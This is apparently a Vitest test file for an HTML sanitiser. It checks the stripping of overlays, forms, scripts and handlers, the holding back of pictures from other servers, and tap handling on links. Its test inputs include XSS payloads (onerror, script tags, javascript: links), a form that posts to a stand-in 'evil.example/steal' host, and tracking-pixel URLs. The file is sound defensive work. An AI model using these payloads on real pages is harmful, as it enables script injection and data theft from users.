import { describe, expect, it, vi } from 'vitest';
import { S } from 'corvelish_services_lib';
import { HELD_PICTURE, sanitizeServerHtml, serverHtmlTap } from './server_html';

const clean = (html: string, keep?: Parameters<typeof sanitizeServerHtml>[1]) => {
  const box = document.createElement('div');
  box.appendChild(sanitizeServerHtml(html, keep));
  return box.innerHTML;
};

describe('server HTML sanitiser', () => {
  it.each([
    ['a full-screen layer', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;color:blue">x</div>', '<div style="width: 100vw; height: 100vh; color: blue;">x</div>'],
    ['a placed box', '<p style="position:absolute;top:-40px;left:0;right:0;bottom:0">x</p>', '<p>x</p>'],
    ['a moved box', '<span style="transform:translate(0,-900px);translate:10px;margin-top:-300px;margin-left:4px">x</span>', '<span style="margin-left: 4px;">x</span>'],
    ['paint outside the box', '<b style="outline:9999px solid red;box-shadow:0 0 0 9999px red;text-shadow:0 -600px red;filter:drop-shadow(0 -600px red);color:red">x</b>', '<b style="color: red;">x</b>'],
    ['a style sheet', '<style>body{display:none}</style><b>x</b>', '<b>x</b>'],
    ['a form', '<form action="https://evil.example/steal" method="get"><input name="q"><button type="submit">Go</button></form>', '<input name="q"><button type="submit">Go</button>'],
    ['a button aimed at a form', '<button formaction="https://evil.example" form="f">Go</button>', '<button>Go</button>'],
    ['a popover', '<button popovertarget="p">o</button><div popover="" id="p">layer</div>', '<button>o</button><div id="p">layer</div>'],
    ['an open dialog', '<dialog open="">layer</dialog>', 'layer'],
    ['scripts and handlers', '<img src="x" onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">go</a>', '<img src="x"><a>go</a>'],
    ['an image map', '<img usemap="#m" src="x"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://other.example/"></map>', '<img usemap="#m" src="x"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://other.example/"></map>'],
    ['floats and zoom', '<div style="float:left;zoom:8;color:red">x</div>', '<div style="color: red;">x</div>'],
  ])('%s', (_name, html, out) => expect(clean(html)).toBe(out));

  // A margin goes when it is negative or computed (it could come out negative); a plain one stays.
  it.each([
    ['a negative calc()', 'margin-top:calc(0px - 80px)', ''],
    ['a calc() of the shorthand', 'margin:calc(-80px) 0 0', 'margin-right: 0px; margin-bottom: 0px; margin-left: 0px;'],
    ['a negative min()', 'margin-top:min(-80px, 0px)', ''],
    ['a max() and a clamp()', 'margin-top:max(-80px, -90px);margin-bottom:clamp(-9px, -8px, 0px)', ''],
    ['a negative variable', '--lift:-80px;margin-top:var(--lift)', '--lift: -80px;'],
    ['a variable for the shorthand', '--lift:-80px;margin:var(--lift)', '--lift: -80px;'],
    ['a negative logical margin', 'margin-block-start:-80px;margin-inline-start:-8px', ''],
    ['plain margins', 'margin:4px auto 0 8%', 'margin:4px auto 0 8%'],
  ])('%s', (_name, css, kept) => {
    const out = clean(`<p style="${css}">x</p>`);
    expect(out).toBe(kept === '' ? '<p>x</p>' : `<p style="${kept}">x</p>`);
  });

  it('keeps the elements a view draws itself only when it asks for them', () => {
    const html = '<iframe src="https://a.example/p"></iframe>';
    expect([clean(html), clean(html, { addTags: ['iframe'] })]).toEqual(['', html]);
  });
});

describe('pictures from other servers', () => {
  const own = `${window.location.origin}/files/a.png`;
  const fragment = (html: string) => {
    const box = document.createElement('div');
    box.appendChild(sanitizeServerHtml(html));
    return box;
  };
  const loads = (box: HTMLElement) => [...box.querySelectorAll('img[src]')].map((i) => i.getAttribute('src'));

  it.each([
    ["the app's own server, by path", '<img src="/files/a.png">', ['/files/a.png'], 0],
    ["the app's own server, by address", `<img src="${own}">`, [own], 0],
    ['an inline picture', '<img src="data:image/png;base64,AAAA">', ['data:image/png;base64,AAAA'], 0],
    ['another server', '<img alt="" src="https://track.example/p.gif?u=1">', [], 1],
    ['another server, protocol-relative', '<img src="//track.example/p.gif">', [], 1],
    ['another server in a srcset', '<img src="/files/a.png" srcset="https://track.example/2x.png 2x">', [], 1],
  ])('%s', (_name, html, loaded, held) => {
    const box = fragment(html);
    expect([loads(box), box.querySelectorAll(`[${HELD_PICTURE}]`).length]).toEqual([loaded, held]);
  });

  it('a held picture loads when its placeholder is tapped, and the tap goes no further', () => {
    const box = fragment('<a href="https://other.example/"><img alt="图" src="https://track.example/p.gif" srcset="https://track.example/2x.gif 2x"></a>');
    const holder = box.querySelector(`[${HELD_PICTURE}]`)!;
    expect([holder.tagName, holder.textContent, box.querySelector('img')?.hidden]).toEqual(['BUTTON', S.current.remote_picture_tap_to_load, true]);
    const event = { target: holder, preventDefault: vi.fn() };
    const onLink = vi.fn();
    expect(serverHtmlTap(event, onLink)).toBe(true);
    const img = box.querySelector('img')!;
    expect([img.getAttribute('src'), img.getAttribute('srcset'), img.hidden, box.querySelector(`[${HELD_PICTURE}]`), onLink.mock.calls.length]).toEqual(['https://track.example/p.gif', 'https://track.example/2x.gif 2x', false, null, 0]);
  });

  it.each([
    ['a style picture', '<p style="background-image:url(&quot;https://track.example/b.png&quot;);color:red">x</p>', '<p style="color: red;">x</p>'],
    ['an image-set', '<p style="background-image:image-set(&quot;https://track.example/b.png&quot; 1x)">x</p>', '<p>x</p>'],
    ['a style picture of the own server', '<p style="background-image:url(/files/b.png)">x</p>', '<p style="background-image:url(/files/b.png)">x</p>'],
    ['a source of a picture', '<picture><source srcset="https://track.example/s.webp"><img src="/files/a.png"></picture>', '<picture><img src="/files/a.png"></picture>'],
    ['an image input', '<input type="image" src="https://track.example/i.png">', '<input type="image">'],
    ['a table background', '<table background="https://track.example/t.png"><tbody><tr><td>x</td></tr></tbody></table>', '<table><tbody><tr><td>x</td></tr></tbody></table>'],
  ])('%s: only what the own server holds loads', (_name, html, out) => expect(fragment(html).innerHTML).toBe(out));
});


describe('server HTML tap rule', () => {
  const tapOn = (html: string, selector: string) => {
    const box = document.createElement('div');
    box.innerHTML = html;
    const target = box.querySelector(selector);
    const event = { target, preventDefault: vi.fn() };
    const onLink = vi.fn();
    const link = serverHtmlTap(event, onLink);
    return { link, prevented: event.preventDefault.mock.calls.length > 0, opened: onLink.mock.calls.map((c) => c[0] as string) };
  };

  it.each([
    ['a link', '<a href="https://other.example/x"><b>go</b></a>', 'b', { link: true, prevented: true, opened: ['https://other.example/x'] }],
    ['an image-map area', '<map name="m"><area href="https://other.example/a"></map>', 'area', { link: true, prevented: true, opened: ['https://other.example/a'] }],
    ['a relative link', '<a href="/web/demo/echo">go</a>', 'a', { link: true, prevented: true, opened: [`${window.location.origin}/web/demo/echo`] }],
    ['a script link', '<a href="javascript:alert(1)">go</a>', 'a', { link: true, prevented: true, opened: [] }],
    ['a tel link', '<a href="tel:10086">call</a>', 'a', { link: true, prevented: true, opened: [] }],
    ['a button', '<button type="submit">Go</button>', 'button', { link: false, prevented: true, opened: [] }],
    ['plain text', '<p>text</p>', 'p', { link: false, prevented: false, opened: [] }],
  ])('%s', (_name, html, selector, outcome) => expect(tapOn(html, selector)).toEqual(outcome));
});
